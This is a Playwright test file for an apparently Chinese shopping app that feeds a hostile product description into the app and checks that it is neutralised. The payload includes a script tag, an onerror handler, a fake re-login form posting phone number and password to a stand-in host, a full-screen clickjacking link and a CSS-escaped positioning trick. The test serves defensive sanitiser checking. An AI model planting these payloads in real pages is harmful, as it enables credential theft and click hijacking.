// A goods description written to attack the app: it must run no script, post no form, move the app's
// window nowhere, and draw nothing outside its own box.
import { expect, test, type Page } from '@playwright/test';
import { RoutPath } from '../../src/config/rout_path';
import { routeLink } from '../../src/routers/route_link';
import { demoApiReady } from './demo_api';
import { openApp, watchErrors } from './support';

const EVIL = 'https://evil.test';

const HOSTILE = `
<p style="color: #c00">新鲜直达<b>当天发货</b></p>
<script>window.__hit = 'script'</script>
<img src="x.png" onerror="window.__hit = 'handler'">
<form action="${EVIL}/steal" method="post"><p>登录已过期，请重新登录</p>
  <input name="mobile" placeholder="手机号"><input type="password" name="password"><button>重新登录</button></form>
<form><input type="submit" value="领取优惠券"></form>
<a id="cover" href="${EVIL}/cover" style="position: fixed; inset: 0; z-index: 2147483647; background: rgba(255, 0, 0, 0.2)">x</a>
<div id="escaped" style="position: f\\69xed; top: 0; left: 0; width: 100vw; height: 100vh; background: rgba(0, 0, 255, 0.2)"></div>
<img src="/images/home_recommend_bg.png" usemap="#m" width="300" height="40" alt="活动">
<map name="m"><area id="area" shape="rect" coords="0,0,300,40" href="${EVIL}/area" alt="活动区"></map>
<svg width="300" height="40"><a id="svg-link" href="${EVIL}/svg"><rect width="300" height="40" fill="#0a0"></rect></a></svg>
<a id="plain" href="${EVIL}/plain" target="_top">更多</a>
<div id="shifted" style="transform: translateY(-3000px) scale(40); height: 10px">上移</div>`;

async function openHostileGoods(page: Page) {
  await openApp(page);
  await demoApiReady(page);
  await page.evaluate((html) => {
    window.__demoApi!.state.goods.find((goods) => goods.id === '101')!.contentHtml = html;
  }, HOSTILE);
  await page.evaluate(
    (path) => void window.__qel!.QELApp.router.navigateTo(path),
    routeLink(RoutPath.detail_good, { goodsId: '101' }),
  );
  const detail = page.locator('div.ion-page', { has: page.locator('ion-title', { hasText: '商品详情' }) });
  await expect(page.getByRole('tab', { name: '首页' })).toBeHidden();
  await detail.getByRole('tab', { name: '商品展示' }).click();
  await expect(detail.locator('.detail-show')).toContainText('新鲜直达');
  return detail;
}

test('a hostile description runs nothing, covers nothing and moves the app window nowhere', async ({
  page,
  context,
}) => {
  const errors = watchErrors(page);
  const outside: string[] = [];
  await context.route(`${EVIL}/**`, (route) => {
    outside.push(route.request().url());
    return route.fulfill({ contentType: 'text/html', body: '<p>elsewhere</p>' });
  });
  const detail = await openHostileGoods(page);
  const appUrl = page.url();
  const show = detail.locator('.detail-show');

  expect(await page.evaluate(() => (window as { __hit?: string }).__hit ?? null)).toBeNull();
  await expect(show.locator('form, input, button')).toHaveCount(0);
  await expect(show).toContainText('登录已过期');

  // Nothing of the description is drawn outside its own box, whatever its style says: at every point
  // of the window outside the box, what is hit belongs to the page; the title bar and tabs take taps.
  const strays = await page.evaluate(() => {
    const show = document.querySelector('.detail-page .detail-show, .detail-show')!;
    const box = show.getBoundingClientRect();
    const found: string[] = [];
    for (let y = 1; y < innerHeight; y += 16) {
      for (let x = 1; x < innerWidth; x += 16) {
        const inside = x >= box.left && x <= box.right && y >= box.top && y <= box.bottom;
        const hit = document.elementFromPoint(x, y);
        if (!inside && hit?.closest('.detail-show')) found.push(`${x},${y}:${hit.id || hit.tagName}`);
      }
    }
    const tab = [...document.querySelectorAll('[role="tab"]')].find((t) => t.textContent === '商家信息')!;
    const { x, y, width, height } = tab.getBoundingClientRect();
    if (!tab.contains(document.elementFromPoint(x + width / 2, y + height / 2))) found.push('tab covered');
    return found;
  });
  expect(strays).toEqual([]);
  await page.screenshot({ path: 'test-results/hostile-description.png' });

  // Each kind of link opens beside the app and the app's own window stays where it was: first the
  // cover, which lies over the rest of the description, then (cover and tint taken away) an image-map
  // area tapped through its picture, an SVG link and a link that asks for the top window.
  const targets = ['#cover', 'img[usemap]', '#svg-link rect', '#plain'];
  for (const target of targets) {
    const opened = context.waitForEvent('page');
    await show.locator(target).click({ position: { x: 5, y: 5 } });
    await (await opened).close();
    expect(page.url()).toBe(appUrl);
    if (target === '#cover')
      await show.evaluate((el) => el.querySelectorAll('#cover, #escaped').forEach((n) => n.remove()));
  }
  expect(outside.map((url) => new URL(url).pathname)).toEqual(['/cover', '/area', '/svg', '/plain']);
  await expect(detail.getByRole('heading', { name: '烟台栖霞红富士苹果 脆甜多汁' })).toBeVisible();
  expect(errors).toEqual([]);
});
